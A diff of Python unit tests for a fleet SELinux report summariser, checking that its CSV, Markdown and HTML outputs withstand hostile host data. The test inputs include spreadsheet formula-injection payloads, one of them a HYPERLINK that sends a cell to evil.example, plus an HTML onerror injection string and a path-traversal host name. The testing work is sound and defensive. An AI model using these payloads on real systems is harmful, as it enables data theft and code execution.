@@ -1,43 +1,39 @@
 #!/usr/bin/env python3
-"""Unit tests of fleet/summarize: rows from results, drift, shortening, the three outputs."""
+"""Unit tests of fleet/summarize: rows from results, drift, shortening, the three
+outputs, and the table of hostile and odd hosts (fleet/hostile.py) through all
+of them, fleet.md also through Debian's cmark-gfm."""
 
 import contextlib
 import csv
+import html.parser
 import importlib.machinery
 import importlib.util
 import io
 import json
 import os
+import shutil
+import socket
+import stat
+import subprocess
+import sys
 import tempfile
+import unicodedata
 import unittest
+from unittest import mock
 
 HERE = os.path.dirname(os.path.abspath(__file__))
+sys.path.insert(0, HERE)
 _loader = importlib.machinery.SourceFileLoader("summarize", os.path.join(HERE, "summarize"))
 _spec = importlib.util.spec_from_loader("summarize", _loader)
 summarize = importlib.util.module_from_spec(_spec)
 _loader.exec_module(summarize)
 
-READ_SHADOW = (
-    'avc:  denied  { read } for  pid=1613 comm="cat" name="shadow" dev="vda" ino=304 '
-    "scontext=system_u:system_r:httpd_t:s0 tcontext=system_u:object_r:shadow_t:s0 "
-    "tclass=file permissive=1"
-)
+import hostile  # noqa: E402
+from hostile import READ_SHADOW, document, finding, group  # noqa: E402
 
 
-def document(present=True, mode="enforcing", booleans=(), modules=3, denials=()):
-    return json.dumps({
-        "present": present,
-        "current_mode": mode,
-        "configured_mode": mode if present else None,
-        "policy_type": "default" if present else None,
-        "policy_version": "33" if present else None,
-        "booleans": [{"name": n, "current": v, "pending": v} for n, v in booleans],
-        "warnings": [],
-        "selinux_status": {
-            "loaded_modules": [{"name": "m%d" % i} for i in range(modules)],
-            "avc_denials": [{"count": c, "message": m} for c, m in denials],
-        },
-    }, indent=2) + "\n"
+def doc_text(**kwargs):
+    return hostile.text(document(**kwargs))
 
 
 class ShortenDenial(unittest.TestCase):
@@ -63,22 +59,57 @@ class ShortenDenial(unittest.TestCase):
         self.assertTrue(short.endswith("..."))
 
 
+class HostText(unittest.TestCase):
+    def test_every_invisible_character_of_this_python_is_escaped(self):
+        missed = [
+            "U+%04X" % c for c in range(0x110000)
+            if unicodedata.category(chr(c)) in ("Cc", "Cf", "Cs") and not chr(c).isspace()
+            and "\\" not in summarize.host_text("a" + chr(c) + "b")
+        ]
+        self.assertEqual(missed, [])
+
+    def test_cases(self):
+        cases = [
+            ("  two\n lines\t", 300, "two lines"),
+            ("\u202eab\U000e0041", 300, "\\u202eab\\U000e0041"),
+            (None, 300, ""),
+            (["not", "text"], 300, ""),
+            ("x" * 20, 10, "xxxxxxx..."),
+            # A cut never leaves half an escape.
+            ("abcde\u202e", 10, "abcde..."),
+            # Beyond the part that is looked at, the text is marked as cut.
+            (" " * 5000 + "x", 10, "..."),
+        ]
+        for value, limit, shown in cases:
+            with self.subTest(value=repr(value)[:40]):
+                self.assertEqual(summarize.host_text(value, limit), shown)
+
+    def test_file_names_round_trip_and_stay_in_the_folder(self):
+        for host, name in [("web01", "web01"), ("../escape", "%2E.%2Fescape"), ("dc1/web02", "dc1%2Fweb02"),
+                           (".hidden", "%2Ehidden"), ("100%", "100%25"), ("%2F", "%252F"),
+                           ("a\nb", "a%0Ab")]:
+            with self.subTest(host=host):
+                self.assertEqual(summarize.encode_name(host), name)
+                self.assertEqual(summarize.decode_name(name), host)
+
+
 class JudgeHost(unittest.TestCase):
     def test_status_and_reason(self):
         cases = [
             ({"status": "unreachable", "reason": "ssh: connect to host h: Connection refused"}, None,
              "unreachable", "ssh: connect to host h: Connection refused"),
-            ({"status": "failed", "reason": "kavrel exited with status 2"}, document(),
+            ({"status": "failed", "reason": "kavrel exited with status 2"}, doc_text(),
              "failed", "kavrel exited with status 2"),
+            ({"status": "failed", "reason": {"not": "text"}}, None, "failed", "the run failed"),
             (None, None, "unreachable", "no result from this run"),
             ({"status": "ok"}, None, "failed", "no report was saved"),
-            ({"status": "ok"}, "The program will ask for your sudo password.\n" + document(),
+            ({"status": "ok"}, "The program will ask for your sudo password.\n" + doc_text(),
              "failed", "the output is not a JSON document (Expecting value: line 1 column 1 (char 0))"),
             ({"status": "ok"}, "[]\n", "failed", "the output is not a kavrel report"),
             ({"status": "ok"}, '{"present": "yes", "current_mode": "x"}', "failed",
              "the output is not a kavrel report"),
-            ({"status": "ok"}, document(), "ok", ""),
-            (None, document(), "ok", ""),  # a folder of reports alone
+            ({"status": "ok"}, doc_text(), "ok", ""),
+            (None, doc_text(), "ok", ""),  # a folder of reports alone
         ]
         for outcome, doc, status, reason in cases:
             with self.subTest(outcome=outcome, doc=(doc or "")[:40]):
@@ -88,24 +119,56 @@ class JudgeHost(unittest.TestCase):
     def test_columns_of_a_report(self):
         row = summarize.judge_host(
             "h", {"status": "ok", "architecture": "aarch64", "exit_status": 0},
-            document(modules=2, denials=[(3, READ_SHADOW), (1, "avc:  denied  { x }")]))
+            doc_text(modules=2, denials=[(3, READ_SHADOW), (1, "avc:  denied  { x }")]))
         self.assertEqual(
             [row[k] for k in ("architecture", "present", "current_mode", "configured_mode", "policy_type",
-                              "policy_version", "loaded_modules", "denials", "top_denial")],
+                              "policy_version", "loaded_modules", "denials", "top_denial", "findings",
+                              "top_denial_groups")],
             ["aarch64", "yes", "enforcing", "enforcing", "default", "33", "2", "2",
-             "3x { read } httpd_t -> shadow_t file (cat)"])
+             "3x { read } httpd_t -> shadow_t file (cat)", "", ""])
 
     def test_a_report_without_extended_status_leaves_its_columns_empty(self):
-        doc = json.loads(document(present=False, mode="disabled"))
+        doc = document(present=False, mode="disabled")
         del doc["selinux_status"]
         row = summarize.judge_host("h", None, json.dumps(doc))
         self.assertEqual((row["present"], row["configured_mode"], row["loaded_modules"], row["denials"]),
                          ("no", "", "", ""))
 
+    def test_findings_give_the_count_and_the_highest_severity(self):
+        cases = [
+            ([], "0", "0"),
+            ([finding("a", "low"), finding("b", "high"), finding("c", "medium")], "3 (high)", "40000003"),
+            ([finding("a", "info")], "1 (info)", "10000001"),
+            ([finding("a", "severe")], "1 (severe)", "1"),  # not a severity of ours: ranks lowest
+            ([finding("a", "low"), "not a finding", {"severity": "high"}], "1 (low)", "20000001"),
+        ]
+        for findings, shown, sort in cases:
+            with self.subTest(findings=findings):
+                row = summarize.judge_host("h", None, doc_text(findings=findings))
+                self.assertEqual((row["findings"], row["findings_sort"]), (shown, sort))
+
+    def test_the_top_denial_groups_with_their_fixes(self):
+        groups = [
+            group(),
+            group(source="dhcpc_t", target="port_t", cls="tcp_socket", perms=("name_connect", "name_bind"),
+                  count=2, verdict="boolean", fix="setsebool -P a 1\nsetsebool -P b 1",
+                  permissive_domain=True),
+            group(verdict="constraint", fix=None, count=1),
+            group(count=1, source="fourth_t"),
+        ]
+        row = summarize.judge_host("h", None, doc_text(avc_denial_groups=groups))
+        self.assertEqual(row["top_denial_groups"], " / ".join([
+            "3x { read } httpd_t -> shadow_t file: allow_rule_missing (allow httpd_t shadow_t:file { read };)",
+            "2x { name_connect name_bind } dhcpc_t -> port_t tcp_socket: boolean [permissive domain] "
+            "(setsebool -P a 1; setsebool -P b 1)",
+            "1x { read } httpd_t -> shadow_t file: constraint",
+        ]))
+        self.assertEqual((row["group_total"], len(row["groups"])), (4, 4))
+
 
 class Drift(unittest.TestCase):
     def drift(self, *hosts):
-        rows = [summarize.judge_host("h%d" % i, None, document(booleans=b)) for i, b in enumerate(hosts)]
+        rows = [summarize.judge_host("h%d" % i, None, doc_text(booleans=b)) for i, b in enumerate(hosts)]
         return [r["boolean_drift"] for r in summarize.mark_drift(rows)]
 
     def test_against_the_most_common_value(self):
@@ -118,44 +181,201 @@ class Drift(unittest.TestCase):
         self.assertEqual(self.drift([("a", True)], [("a", False)]), ["", "a=off"])
 
     def test_only_hosts_that_report_a_boolean_count_for_it(self):
-        rows = [summarize.judge_host("h0", None, document(booleans=[("a", True), ("only", False)])),
-                summarize.judge_host("h1", None, document(booleans=[("a", True)])),
+        rows = [summarize.judge_host("h0", None, doc_text(booleans=[("a", True), ("only", False)])),
+                summarize.judge_host("h1", None, doc_text(booleans=[("a", True)])),
                 summarize.judge_host("h2", None, None),
-                summarize.judge_host("h3", None, document(present=False, mode="disabled"))]
+                summarize.judge_host("h3", None, doc_text(present=False, mode="disabled"))]
         self.assertEqual([r["boolean_drift"] for r in summarize.mark_drift(rows)], ["", "", "", ""])
 
 
-class Outputs(unittest.TestCase):
-    def rows(self):
-        hostile = READ_SHADOW.replace('comm="cat"', 'comm="<img src=x onerror=alert(1)>|a,b"')
-        return summarize.mark_drift([
-            summarize.judge_host("web|1", {"status": "ok", "architecture": "x86_64"},
-                                 document(denials=[(2, hostile)])),
-            summarize.judge_host("<b>db</b>", {"status": "failed", "reason": 'line one "quoted"'}, None),
-        ])
+class FleetFindings(unittest.TestCase):
+    def test_hosts_per_finding_most_severe_and_most_common_first(self):
+        rows = [
+            summarize.judge_host("a", None, doc_text(findings=[finding("denials", "info"),
+                                                               finding("reads-refused", "medium")])),
+            summarize.judge_host("b", None, doc_text(findings=[finding("denials", "medium"),
+                                                               finding("mode-permissive", "high")])),
+            summarize.judge_host("c", None, doc_text(findings=[finding("reads-refused", "medium"),
+                                                               finding("reads-refused", "medium")])),
+            summarize.judge_host("d", None, doc_text()),  # written before findings
+        ]
+        self.assertEqual(summarize.fleet_findings(rows), [
+            ("mode-permissive", "high", 1), ("denials", "medium", 2), ("reads-refused", "medium", 2)])
+        markdown = summarize.to_markdown(rows).split("\n\n")[0].splitlines()
+        self.assertEqual(markdown, ["| Finding | Highest severity | Hosts |", "|---|---|---:|",
+                                    "| mode-permissive | high | 1 |", "| denials | medium | 2 |",
+                                    "| reads-refused | medium | 2 |"])
 
-    def test_csv_round_trips_every_cell(self):
-        rows = self.rows()
-        parsed = list(csv.reader(io.StringIO(summarize.to_csv(rows))))
-        self.assertEqual(parsed[0][0], "host")
-        self.assertEqual([r[0] for r in parsed[1:]], ["web|1", "<b>db</b>"])
-        self.assertEqual(parsed[1][9], "2x { read } httpd_t -> shadow_t file (<img src=x onerror=alert(1)>|a,b)")
-        self.assertEqual(parsed[2][11], 'failed: line one "quoted"')
+    def test_documents_without_findings_give_no_fleet_count(self):
+        rows = [summarize.judge_host("a", None, doc_text())]
+        self.assertIsNone(summarize.fleet_findings(rows))
+        self.assertTrue(summarize.to_markdown(rows).startswith("| Host |"))
+        self.assertNotIn('id="fleet-findings"', summarize.to_html(rows))
+        rows = [summarize.judge_host("a", None, doc_text(findings=[]))]
+        self.assertEqual(summarize.to_markdown(rows).splitlines()[2], "| no host has a finding |  |  |")
 
-    def test_markdown_escapes_the_cell_separator(self):
-        lines = summarize.to_markdown(self.rows()).splitlines()
-        self.assertEqual(len(lines), 4)
-        self.assertTrue(lines[2].startswith("| web\\|1 | x86_64 | yes |"))
-        self.assertEqual(lines[2].count(" | "), len(summarize.COLUMNS) - 1)
 
-    def test_page_escapes_what_hosts_report(self):
-        page = summarize.to_html(self.rows())
-        self.assertNotIn("<img", page)
-        self.assertNotIn("<b>db", page)
-        self.assertIn("&lt;img src=x onerror=alert(1)&gt;", page)
-        self.assertIn('data-host="&lt;b&gt;db&lt;/b&gt;"', page)
-        for external in ("<link", "<img", "<iframe", "<script src", "url(", "@import"):
-            self.assertNotIn(external, page)
+class HostileHosts(unittest.TestCase):
+    """Every case of fleet/hostile.py in one folder, summarised once."""
+
+    @classmethod
+    def setUpClass(cls):
+        cls.work = tempfile.mkdtemp(prefix="kavrel-hostile.")
+        cls.folder = os.path.join(cls.work, "reports")
+        cls.scratch = os.path.join(cls.work, "scratch")
+        os.makedirs(cls.folder)
+        os.makedirs(cls.scratch)
+        cls.cases = hostile.build(cls.folder, cls.scratch)
+        old = os.umask(0o022)
+        try:
+            with contextlib.redirect_stdout(io.StringIO()):
+                cls.status = summarize.main([cls.folder])
+        finally:
+            os.umask(old)
+        cls.rows = summarize.read_rows(cls.folder)
+        cls.outputs = {}
+        for name in summarize.OUTPUTS:
+            with open(os.path.join(cls.folder, name), encoding="utf-8") as f:
+                cls.outputs[name] = f.read()
+
+    @classmethod
+    def tearDownClass(cls):
+        shutil.rmtree(cls.work)
+
+    def test_rows_show_what_each_case_wants(self):
+        self.assertEqual([r["host"] for r in self.rows], [summarize.host_text(c.host) for c in self.cases])
+        for case, row in zip(self.cases, self.rows):
+            with self.subTest(case=case.name):
+                self.assertEqual({k: row[k] for k in case.cells}, case.cells)
+                self.assertEqual(case.check(row), [])
+
+    def test_the_summaries_are_written_private_and_whole(self):
+        self.assertEqual(self.status, 1)  # some hosts failed
+        for name in summarize.OUTPUTS:
+            with self.subTest(name=name):
+                self.assertEqual(stat.S_IMODE(os.stat(os.path.join(self.folder, name)).st_mode), 0o600)
+        left = sorted(n for n in os.listdir(self.folder) if n.startswith(".") and n != ".incoming")
+        self.assertEqual(left, [])
+        self.assertEqual(os.listdir(self.scratch), ["outside.json"])
+        self.assertEqual(sorted(os.listdir(self.work)), ["reports", "scratch"])
+
+    def test_no_invisible_character_and_no_cell_over_its_length_in_any_output(self):
+        for name, text in self.outputs.items():
+            with self.subTest(name=name):
+                self.assertEqual([m.group() for m in summarize._INVISIBLE.finditer(text) if m.group() != "\n"], [])
+        for row in csv.reader(io.StringIO(self.outputs["fleet.csv"])):
+            self.assertLessEqual(max(len(c) for c in row), summarize.CELL_LENGTH + 1)
+        # Each host's share of the page is bounded, whatever its document held.
+        self.assertLess(len(self.outputs["fleet.html"]), len(self.cases) * 6 * summarize.DETAILS_BUDGET)
+
+    def test_csv_cells_round_trip_and_no_formula_starts_a_cell(self):
+        parsed = list(csv.reader(io.StringIO(self.outputs["fleet.csv"])))
+        self.assertEqual(parsed[0], [c[1] for c in summarize.COLUMNS])
+        for case, row, cells in zip(self.cases, self.rows, parsed[1:]):
+            with self.subTest(case=case.name):
+                wanted = [summarize.cell(row, c[0]) for c in summarize.COLUMNS]
+                self.assertEqual(cells, [("'" + w if w[:1] in "=+-@" and w else w) for w in wanted])
+                self.assertFalse([c for c in cells if c[:1] in ("=", "+", "-", "@", "\t", "\r") and c])
+        formulas = parsed[1 + [c.name for c in self.cases].index("formulas")]
+        self.assertEqual(formulas[:7], ["'=1+1", "x86_64", "yes", "'-2+3", "'+cmd|' /C calc'!A0",
+                                        "'" + '=HYPERLINK("http://evil.example/?"&A1,"click")', "33"])
+        self.assertEqual((formulas[7], formulas[10]), ("3", "'@SUM(1+1)=on"))
+
+    def test_markdown_renders_as_text_in_cmark_gfm_also_unsafe(self):
+        if shutil.which("cmark-gfm") is None:
+            self.skipTest("cmark-gfm is not installed (scripts/install-deps installs it)")
+        wanted_rows = [[summarize.cell(row, c[0]) for c in summarize.COLUMNS] for row in self.rows]
+        for unsafe in (False, True):
+            with self.subTest(unsafe=unsafe):
+                tags, tables = hostile.render_markdown(self.outputs["fleet.md"], unsafe)
+                made = {t for t, _ in tags} - {"table", "thead", "tbody", "tr", "th", "td"}
+                self.assertEqual(made, set())
+                self.assertEqual({a for _, attrs in tags for a, _ in attrs} - {"align"}, set())
+                self.assertEqual(len(tables), 2)
+                self.assertEqual(tables[1][1:], wanted_rows)
+                fleet = [[fid, severity, str(hosts)]
+                         for fid, severity, hosts in summarize.fleet_findings(self.rows)]
+                self.assertEqual(tables[0][1:], fleet)
+
+    def test_the_page_holds_only_its_own_markup(self):
+        class Page(html.parser.HTMLParser):
+            def __init__(self):
+                super().__init__()
+                self.tags, self.handlers, self.bodies = {}, [], []
+
+            def handle_starttag(self, tag, attrs):
+                self.tags[tag] = self.tags.get(tag, 0) + 1
+                self.handlers += [a for a, _ in attrs if a.startswith("on") or a in ("src", "href")]
+                if tag == "tbody" and dict(attrs).get("class", "").startswith("host"):
+                    self.bodies.append(0)
+                if tag == "td" and self.bodies and self.tags.get("tr", 0) % 2 == 1:
+                    self.bodies[-1] += 1
+
+        page = Page()
+        page.feed(self.outputs["fleet.html"])
+        self.assertEqual(page.handlers, [])
+        self.assertEqual(page.tags["script"], 1)
+        self.assertEqual(set(page.tags) - {"html", "head", "meta", "title", "style", "body", "h1", "h2", "p",
+                                           "span", "table", "thead", "tbody", "tr", "th", "td", "ol", "ul",
+                                           "li", "code", "br", "script"}, set())
+        self.assertEqual(page.bodies, [len(summarize.PAGE_COLUMNS)] * len(self.cases))
+
+
+class Playbook(unittest.TestCase):
+    """The playbook on this machine alone, with hosts that are never reached:
+    what it writes (and refuses) before any host answers."""
+
+    def setUp(self):
+        if shutil.which("ansible-playbook") is None:
+            self.skipTest("ansible-playbook is not installed (scripts/install-deps installs it)")
+        self.control = tempfile.mkdtemp(prefix="kavrel-playbook.")
+        self.addCleanup(shutil.rmtree, self.control)
+
+    def run_playbook(self, *args):
+        inventory = os.path.join(self.control, "inventory.json")
+        with open(inventory, "w") as f:
+            json.dump({"all": {"hosts": {
+                "web/01": {"ansible_host": "127.0.0.1", "ansible_port": _free_port()},
+                "web02": {"ansible_host": "127.0.0.1", "ansible_port": _free_port(), "kavrel_timeout": "soon"},
+            }}}, f)
+        env = dict(PATH=os.environ.get("PATH", "/usr/bin:/bin"), HOME=self.control, PWD=self.control,
+                   ANSIBLE_HOME=os.path.join(self.control, "ansible"), ANSIBLE_NOCOLOR="1",
+                   ANSIBLE_LOCAL_TEMP=os.path.join(self.control, "tmp"), LANG="C.UTF-8")
+        old = os.umask(0o022)
+        try:
+            return subprocess.run(["ansible-playbook", "-i", inventory, os.path.join(HERE, "kavrel.yml"),
+                                   "-e", "kavrel_reports=reports/new"] + list(args), cwd=self.control, env=env,
+                                  capture_output=True, text=True, timeout=120)
+        finally:
+            os.umask(old)
+
+    def test_check_mode_is_refused_before_anything_is_touched(self):
+        run = self.run_playbook("--check")
+        self.assertEqual(run.returncode, 2, run.stdout + run.stderr)
+        self.assertIn("check mode cannot show what kavrel would report", run.stdout)
+        self.assertNotIn("UNREACHABLE", run.stdout)  # no host was tried
+        self.assertFalse(os.path.exists(os.path.join(self.control, "reports")))
+
+    def test_an_unreachable_host_and_a_bad_time_limit_in_a_new_private_folder(self):
+        run = self.run_playbook()
+        self.assertEqual(run.returncode, 2, run.stdout + run.stderr)
+        reports = os.path.join(self.control, "reports", "new")
+        modes = {n: stat.S_IMODE(os.stat(os.path.join(reports, n)).st_mode) for n in os.listdir(reports)}
+        modes["."] = stat.S_IMODE(os.stat(reports).st_mode)
+        self.assertEqual(modes, {".": 0o700, ".incoming": 0o700, "fleet-hosts.txt": 0o600, "web%2F01.outcome": 0o600,
+                                 "web02.outcome": 0o600, "fleet.csv": 0o600, "fleet.md": 0o600, "fleet.html": 0o600})
+        with open(os.path.join(reports, "fleet.csv")) as f:
+            rows = list(csv.reader(f))[1:]
+        self.assertEqual([r[0] for r in rows], ["web/01", "web02"])
+        self.assertRegex(rows[0][11], "^unreachable: .*Connection refused")
+        # A time limit that is no number fails the host before it is tried.
+        self.assertEqual(rows[1][11], 'failed: kavrel_timeout is a whole number of seconds, at least 1 (here: "soon")')
+
+
+def _free_port():
+    with socket.socket() as s:
+        s.bind(("127.0.0.1", 0))
+        return s.getsockname()[1]
 
 
 class Folder(unittest.TestCase):
@@ -163,13 +383,15 @@ class Folder(unittest.TestCase):
         self.dir = tempfile.mkdtemp()
 
     def tearDown(self):
-        for name in os.listdir(self.dir):
-            os.remove(os.path.join(self.dir, name))
-        os.rmdir(self.dir)
+        shutil.rmtree(self.dir)
 
     def put(self, name, text):
         with open(os.path.join(self.dir, name), "w") as f:
             f.write(text)
+
+    def read(self, name):
+        with open(os.path.join(self.dir, name)) as f:
+            return f.read()
 
     def run_main(self):
         with contextlib.redirect_stdout(io.StringIO()):
@@ -180,24 +402,53 @@ class Folder(unittest.TestCase):
             return [(r[0], r[11]) for r in list(csv.reader(f))[1:]]
 
     def test_without_a_host_list_every_result_is_a_host_in_name_order(self):
-        self.put("b.json", document())
-        self.put("a.json", document(present=False, mode="disabled"))
+        self.put("b.json", doc_text())
+        self.put("a.json", doc_text(present=False, mode="disabled"))
         self.put("c.outcome", json.dumps({"status": "unreachable", "reason": "r"}))
+        self.put("dc1%2Fweb02.json", doc_text())
         self.put("notes.txt", "not a result")
+        os.mkdir(os.path.join(self.dir, ".incoming"))
+        self.put(".incoming/d.json", doc_text())
+        self.put(".fleet.csv.x.part", "left by a summary that was stopped")
         self.assertEqual(self.run_main(), 1)
-        self.assertEqual(self.hosts_in_csv(), [("a", "ok"), ("b", "ok"), ("c", "unreachable")])
+        self.assertEqual(self.hosts_in_csv(), [("a", "ok"), ("b", "ok"), ("c", "unreachable: r"),
+                                               ("dc1/web02", "ok")])
         self.assertEqual(sorted(os.listdir(self.dir)),
-                         ["a.json", "b.json", "c.outcome", "fleet.csv", "fleet.html", "fleet.md", "notes.txt"])
+                         [".fleet.csv.x.part", ".incoming", "a.json", "b.json", "c.outcome", "dc1%2Fweb02.json",
+                          "fleet.csv", "fleet.html", "fleet.md", "notes.txt"])
 
     def test_the_host_list_gives_order_and_membership(self):
-        self.put(summarize.HOSTS_FILE, "zulu\nalpha\n\n")
-        self.put("zulu.json", document())
+        # Names as the playbook writes them, and one written by hand as a path.
+        self.put(summarize.HOSTS_FILE, "zulu\nalpha\n\n../escape\n")
+        self.put("zulu.json", doc_text())
         self.put("zulu.outcome", json.dumps({"status": "ok"}))
-        self.put("alpha.json", document())
+        self.put("alpha.json", doc_text())
         self.put("alpha.outcome", json.dumps({"status": "ok"}))
-        self.put("old.json", document())  # a host of an earlier run
+        self.put("%2E.%2Fescape.json", doc_text())
+        self.put("old.json", doc_text())  # a host of an earlier run
         self.assertEqual(self.run_main(), 0)
-        self.assertEqual(self.hosts_in_csv(), [("zulu", "ok"), ("alpha", "ok")])
+        self.assertEqual(self.hosts_in_csv(), [("zulu", "ok"), ("alpha", "ok"), ("../escape", "ok")])
+
+    def test_a_failed_write_keeps_the_previous_summaries_and_leaves_nothing(self):
+        self.put("a.json", doc_text())
+        self.assertEqual(self.run_main(), 0)
+        before = {n: self.read(n) for n in summarize.OUTPUTS}
+        self.put("b.json", doc_text(mode="permissive"))
+        real = tempfile.mkstemp
+        calls = []
+
+        def failing(*args, **kwargs):
+            calls.append(1)
+            if len(calls) == 3:
+                raise OSError(28, "No space left on device")
+            return real(*args, **kwargs)
+
+        with mock.patch.object(summarize.tempfile, "mkstemp", failing), \
+                contextlib.redirect_stderr(io.StringIO()) as err:
+            self.assertEqual(self.run_main(), 2)
+        self.assertIn("No space left on device", err.getvalue())
+        self.assertEqual({n: self.read(n) for n in summarize.OUTPUTS}, before)
+        self.assertEqual(sorted(os.listdir(self.dir)), ["a.json", "b.json"] + sorted(summarize.OUTPUTS))
 
     def test_usage_and_a_missing_folder(self):
         with contextlib.redirect_stderr(io.StringIO()):
